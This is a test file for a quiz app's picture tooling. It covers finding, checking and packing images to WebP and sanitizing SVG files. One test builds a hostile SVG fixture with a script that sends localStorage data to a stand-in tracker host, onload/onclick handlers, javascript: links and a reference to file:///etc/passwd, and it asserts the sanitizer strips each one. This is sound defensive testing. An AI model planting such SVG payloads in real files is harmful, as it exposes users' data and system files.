import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { Assets, levelImage, packedPictureName } from '../../src/res/assets';
import { checkQuizFile } from '../../tools/check_quiz';
import { findPicture, packedPicture, pictureFaults, svgFaults } from '../../tools/quiz_pictures';
import { safeSvg } from '../../tools/svg_safety';
import { pictureFrames, quizFiles, readQuiz } from '../../tools/vite_quiz_plugin';

/**
 * Filled in beforeAll, which runs after the test tables are built. Rows therefore hold only file
 * names, and the paths are joined inside the tests.
 */
let folder = '';

/** A photo-like picture: a gradient with a disc, as a camera would write it (with EXIF). */
function photo(width: number, height: number) {
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="${width}" height="${height}">
    <defs><linearGradient id="g"><stop offset="0" stop-color="#2a6"/><stop offset="1" stop-color="#fc3"/></linearGradient></defs>
    <rect width="100%" height="100%" fill="url(#g)"/><circle cx="50%" cy="50%" r="30%" fill="#c33"/></svg>`;
  // The EXIF data is there so that the packing test has something to lose.
  return sharp(Buffer.from(svg)).withExif({ IFD0: { Copyright: 'Publisher', Artist: 'Camera owner' } });
}

beforeAll(async () => {
  folder = mkdtempSync(join(tmpdir(), 'quiz-pictures-'));
  mkdirSync(join(folder, 'img'));
  await photo(900, 900).jpeg().toFile(join(folder, 'img/big.jpg'));
  await photo(200, 200).png().toFile(join(folder, 'img/small.png'));
  await photo(800, 500).webp().toFile(join(folder, 'img/wide.webp'));
  const jpeg = await photo(400, 400).jpeg().toBuffer();
  writeFileSync(join(folder, 'img/broken.jpg'), jpeg.subarray(0, jpeg.length / 3));
  writeFileSync(join(folder, 'img/notes.txt'), 'not a picture');
  writeFileSync(join(folder, 'img/sun.svg'), '<svg xmlns="http://www.w3.org/2000/svg"><circle r="5"/></svg>');
  writeFileSync(
    join(folder, 'img/tall.svg'),
    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 20"><rect width="10" height="20" fill="#36c"/></svg>',
  );
  writeFileSync(join(folder, 'img/scribble.svg'), "a drawing program's own file");
});

afterAll(() => rmSync(folder, { recursive: true, force: true }));

describe('a picture of the data file', () => {
  // The icon set is 100 MB of JSON, read on first use.
  test('is the file of img/ when there is one, else the icon the map names', { timeout: 30_000 }, () => {
    const map = { 'sun.svg': 'sun', 'cat.svg': 'cat' };
    expect(findPicture(folder, map, 'sun.svg')).toEqual({ kind: 'file', folder, name: 'sun.svg' });
    expect(findPicture(folder, map, 'cat.svg')).toMatchObject({
      kind: 'icon',
      svg: expect.stringMatching(/^<svg /),
    });
  });

  test.each([
    [
      'a name found nowhere',
      'dog.jpg',
      /put the picture at img\/dog.jpg, or map "dog.jpg" to a Fluent Emoji icon/,
    ],
    ['a file of another kind', 'notes.txt', /save it as .png, .jpg, .webp or .svg/],
    ['a path out of img/', '../app.json', /without folders/],
    ['a hidden file, which Android leaves out', '.cat.png', /begins with a letter or a digit/],
    ['a line break', 'cat\n.png', /without it/],
  ])('names the fix for %s', (_case, name, fix) => {
    const source = findPicture(folder, {}, name);
    expect(source).toMatchObject({ kind: 'missing', fault: { severity: 'error' } });
    expect(source.kind === 'missing' && source.fault.fix).toMatch(fix);
  });

  test('is judged as it is drawn: too small for its frame, not square, or unreadable', async () => {
    const frames = pictureFrames(
      JSON.stringify({
        levels: [
          { question_type: '1pic', images: ['big.jpg'] },
          { question_type: '4pic', images: ['small.png', 'wide.webp', 'broken.jpg', 'sun.svg'] },
          { question_type: '1pic', images: ['small.png'] },
          { question_type: '1pic', images: ['scribble.svg'] },
        ],
      }),
    );
    expect(frames).toEqual(
      new Map([
        ['big.jpg', 'one'],
        ['small.png', 'one'],
        ['wide.webp', 'four'],
        ['broken.jpg', 'four'],
        ['sun.svg', 'four'],
        ['scribble.svg', 'one'],
      ]),
    );
    const faults = await pictureFaults(folder, {}, frames);
    const summary = Object.fromEntries(
      [...faults].map(([name, list]) => [name, list.map((f) => f.severity)]),
    );
    expect(summary).toEqual({
      'big.jpg': [],
      'small.png': ['warning'],
      'wide.webp': ['warning'],
      'broken.jpg': ['error'],
      'sun.svg': [],
      'scribble.svg': ['error'],
    });
    expect(faults.get('scribble.svg')?.[0]?.message).toMatch(
      /cannot be shown as an SVG picture: it is not SVG that can be read/,
    );
    expect(faults.get('small.png')?.[0]?.fix).toMatch(/at least 744×744 px/);
    expect(faults.get('wide.webp')?.[0]?.message).toMatch(/800×500 px, not square/);
  });
});

describe('a packed photo', () => {
  test.each([
    ['one', 744],
    ['four', 364],
  ] as const)(
    'drawn in the %s-picture frame is WebP of %i px a side, without its metadata',
    async (frame, side) => {
      const packed = await packedPicture({ kind: 'file', folder, name: 'big.jpg' }, frame);
      const meta = await sharp(packed).metadata();
      expect([meta.format, meta.width, meta.height]).toEqual(['webp', side, side]);
      expect(meta.exif).toBeUndefined();
    },
  );

  test.each([
    ['an SVG file', { kind: 'file', folder: '', name: 'tall.svg' }, 'one', [744, 1488]],
    ['an SVG file', { kind: 'file', folder: '', name: 'tall.svg' }, 'four', [364, 728]],
    [
      'an icon',
      { kind: 'icon', svg: '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 32 32"/>' },
      'four',
      [364, 364],
    ],
  ] as const)(
    '%s is drawn for the %s-picture frame as WebP, its shorter side twice the frame',
    async (_, source, frame, size) => {
      const packed = await packedPicture(source.kind === 'file' ? { ...source, folder } : source, frame);
      const meta = await sharp(packed).metadata();
      expect([meta.format, meta.width, meta.height]).toEqual(['webp', ...size]);
    },
  );

  test.each([
    ['cat.svg', 'assets/data/img/cat.svg.webp'],
    ['Cat.SVG', 'assets/data/img/Cat.SVG.webp'],
    ['cat.jpg', 'assets/data/img/cat.jpg'],
    ['svg.png', 'assets/data/img/svg.png'],
  ])('%s is shipped, and asked for by the game, as %s', (name, file) => {
    expect(levelImage(name)).toBe(file);
    expect(packedPictureName(file.slice(Assets.levelImageDir.length))).toBe(name);
  });

  test('is never enlarged', async () => {
    const packed = await packedPicture({ kind: 'file', folder, name: 'small.png' }, 'one');
    expect((await sharp(packed).metadata()).width).toBe(200);
  });
});

test('an SVG drawing that refers to a picture elsewhere on the machine is drawn without it', async () => {
  const outside = mkdtempSync(join(tmpdir(), 'elsewhere-'));
  const elsewhere = join(outside, 'red.png');
  await sharp({ create: { width: 10, height: 10, channels: 3, background: '#f00' } })
    .png()
    .toFile(elsewhere);
  writeFileSync(
    join(folder, 'img/peek.svg'),
    `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><rect width="10" height="10" fill="#00f"/><image href="${elsewhere}" width="10" height="10"/></svg>`,
  );
  const packed = await packedPicture({ kind: 'file', folder, name: 'peek.svg' }, 'four');
  const { data, info } = await sharp(packed).raw().toBuffer({ resolveWithObject: true });
  const middle = (Math.floor(info.height / 2) * info.width + Math.floor(info.width / 2)) * info.channels;
  // The drawing's own blue, not the red of the picture it names.
  expect([data[middle] ?? 255, data[middle + 2] ?? 0]).toEqual([0, 255]);
  rmSync(outside, { recursive: true, force: true });
});

describe("a camera's photo", () => {
  /** Stored 800×400, red above blue, with the camera's word that it is shown turned a quarter clockwise. */
  const turned = () =>
    sharp({ create: { width: 800, height: 400, channels: 3, background: '#f00' } })
      .composite([
        {
          input: { create: { width: 800, height: 200, channels: 3, background: '#00f' } },
          top: 200,
          left: 0,
        },
      ])
      .jpeg()
      .withMetadata({ orientation: 6 })
      .toBuffer();

  test('is packed upright, as the camera said it is shown, and judged so by the checker', async () => {
    writeFileSync(join(folder, 'img/turned.jpg'), await turned());
    const packed = await packedPicture({ kind: 'file', folder, name: 'turned.jpg' }, 'one');
    const { data, info } = await sharp(packed).raw().toBuffer({ resolveWithObject: true });
    const colour = (x: number, y: number) => {
      const at = (y * info.width + x) * info.channels;
      return (data[at] ?? 0) > 128 ? 'red' : (data[at + 2] ?? 0) > 128 ? 'blue' : 'other';
    };
    // Turned a quarter clockwise, the red top becomes the right side.
    expect([
      colour(20, 20),
      colour(380, 20),
      colour(20, info.height - 20),
      colour(380, info.height - 20),
    ]).toEqual(['blue', 'red', 'blue', 'red']);
    const frames = new Map([['turned.jpg', 'one' as const]]);
    const [notSquare] = (await pictureFaults(folder, {}, frames)).get('turned.jpg') ?? [];
    expect(notSquare?.message).toMatch(/is 400×800 px, not square/);
  });

  test.each(['webp', 'gif'] as const)(
    'animated as %s is packed to its first frame, with a warning',
    async (format) => {
      const frame = (background: string) =>
        sharp({ create: { width: 800, height: 800, channels: 3, background } })
          .png()
          .toBuffer();
      const animated = sharp([await frame('#f00'), await frame('#00f')], { join: { animated: true } });
      writeFileSync(join(folder, `img/moving.${format}.png`), await animated[format]().toBuffer());
      const faults = await pictureFaults(folder, {}, new Map([[`moving.${format}.png`, 'one' as const]]));
      expect(faults.get(`moving.${format}.png`)).toEqual([
        expect.objectContaining({
          severity: 'warning',
          message: expect.stringMatching(
            /is animated \(2 frames\): only the first frame of an animated picture is shown/,
          ),
        }),
      ]);
    },
  );
});

test('the checker and the build refuse the same pictures, in the same words', async () => {
  // Everything but the levels comes from a shipped quiz. One level has a picture that cannot be
  // read, the other a picture that does not exist.
  const data = {
    ...JSON.parse(readQuiz('en').dataText),
    levels: [
      { question_type: '1pic', keyboard_type: 'letters', answer: 'RED', images: ['broken.jpg'] },
      { question_type: '1pic', keyboard_type: 'letters', answer: 'DOG', images: ['dog.jpg'] },
    ],
  };
  writeFileSync(join(folder, 'data.json'), JSON.stringify(data));
  const report = await checkQuizFile(join(folder, 'data.json'));
  // The folder has no app.json and the data has placeholders of its own, so only errors about the
  // levels are compared.
  const errors = report.findings.filter((f) => f.path.startsWith('levels') && f.severity === 'error');
  expect(errors.map((f) => [f.path, f.level])).toEqual([
    ['levels[0].images[0]', 1],
    ['levels[1].images[0]', 2],
  ]);
  // The empty picture map leaves no icon to stand in for dog.jpg.
  const quiz = { ...readQuiz('en'), folder, dataText: JSON.stringify(data), pictures: {} };
  const refusal = await quizFiles(quiz).then(
    () => '',
    (error: Error) => error.message,
  );
  // The build throws one error that must hold both faults. The quoted file name at the start of a
  // checker message is cut off first, so only the wording after it has to match.
  for (const finding of errors) expect(refusal).toContain(finding.message.replace(/^"[^"]+": /, ''));
});

const SVG = 'xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"';

describe('an SVG picture', () => {
  test.each<[string, string | Buffer, RegExp]>([
    ['blank text', '  \n', /it holds no drawing/],
    [
      'a PNG named .svg',
      readFileSync(join(import.meta.dirname, '../fixtures/quizzes/good/img/cat.png')),
      /it is not text, as an SVG file is/,
    ],
    [
      'entities that expand',
      `<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY a "aaaaaaaaaa"><!ENTITY b "&a;&a;&a;&a;&a;&a;">]><svg ${SVG}><text>&b;</text></svg>`,
      /it declares entities/,
    ],
    ['a page of HTML', '<html><body><p>cat</p></body></html>', /its outermost element is <html>, not <svg>/],
    ['broken markup', `<svg ${SVG}><circle r="5"></svg>`, /it is not SVG that can be read/],
    ['no SVG namespace', '<svg><circle r="5"/></svg>', /lacks xmlns="http:\/\/www\.w3\.org\/2000\/svg"/],
    ['nothing drawn', `<svg ${SVG}/>`, /it draws nothing/],
    ['nothing but a script', `<svg ${SVG}><script>alert(1)</script></svg>`, /it draws nothing/],
  ])('refuses %s, in words', (_, content, message) => {
    const [fault, ...rest] = svgFaults('x.svg', Buffer.from(content));
    expect(rest).toEqual([]);
    expect(fault).toMatchObject({ severity: 'error', message: expect.stringMatching(message) });
  });

  test('is packed without scripts, event attributes, foreign objects and outer references, and the checker names each', async () => {
    const drawing = `<?xml version="1.0"?><?xml-stylesheet href="https://tracker.test/a.css"?>
      <svg ${SVG} viewBox="0 0 10 10" onload="steal()">
        <style>@import url(https://tracker.test/b.css); circle { fill: red }</style>
        <script>fetch('https://tracker.test/?' + localStorage.length)</script>
        <defs><linearGradient id="g"><stop offset="0" stop-color="#fc3"/></linearGradient></defs>
        <circle id="c" r="5" fill="url(#g)" onclick="steal()"/>
        <use href="#c"/><use xlink:href="https://tracker.test/sprite.svg#x"/>
        <image href="data:image/png;base64,iVBORw0KGgo=" width="1" height="1"/>
        <image href="file:///etc/passwd"/>
        <a href="javascript:steal()"><rect width="2" height="2" style="fill: url(https://tracker.test/p)"/></a>
        <animate attributeName="href" to="javascript:steal()"/>
        <foreignObject><div xmlns="http://www.w3.org/1999/xhtml">hi</div></foreignObject>
      </svg>`;
    const [warning, ...rest] = svgFaults('x.svg', Buffer.from(drawing));
    expect(rest).toEqual([]);
    expect(warning?.severity).toBe('warning');
    for (const named of [
      '<?xml-stylesheet?>',
      '<style> that loads from outside the file',
      '<script>',
      'the onload attribute',
      'the onclick attribute',
      'the link to https://tracker.test/sprite.svg#x',
      'the link to file:///etc/passwd',
      'the link to javascript:steal()',
      'the style attribute that loads from outside the file',
      '<animate> of a link',
      '<foreignObject>',
    ]) {
      expect(warning?.message).toContain(named);
    }
    const safe = safeSvg(Buffer.from(drawing));
    const kept = 'svg' in safe ? safe.svg : '';
    expect(kept).not.toMatch(
      /script|onload|onclick|foreignObject|tracker|passwd|javascript|animate|@import/i,
    );
    expect(kept).toContain('fill="url(#g)"');
    expect(kept).toContain('href="#c"');
    expect(kept).toContain('href="data:image/png;base64,iVBORw0KGgo="');
    expect(kept).toMatch(/^(<\?xml version="1.0"\?>)?<svg /);
    // What is drawn for the phone is that copy.
    writeFileSync(join(folder, 'img/hostile.svg'), drawing);
    const packed = await packedPicture({ kind: 'file', folder, name: 'hostile.svg' }, 'one');
    expect((await sharp(packed).metadata()).format).toBe('webp');
  });
});
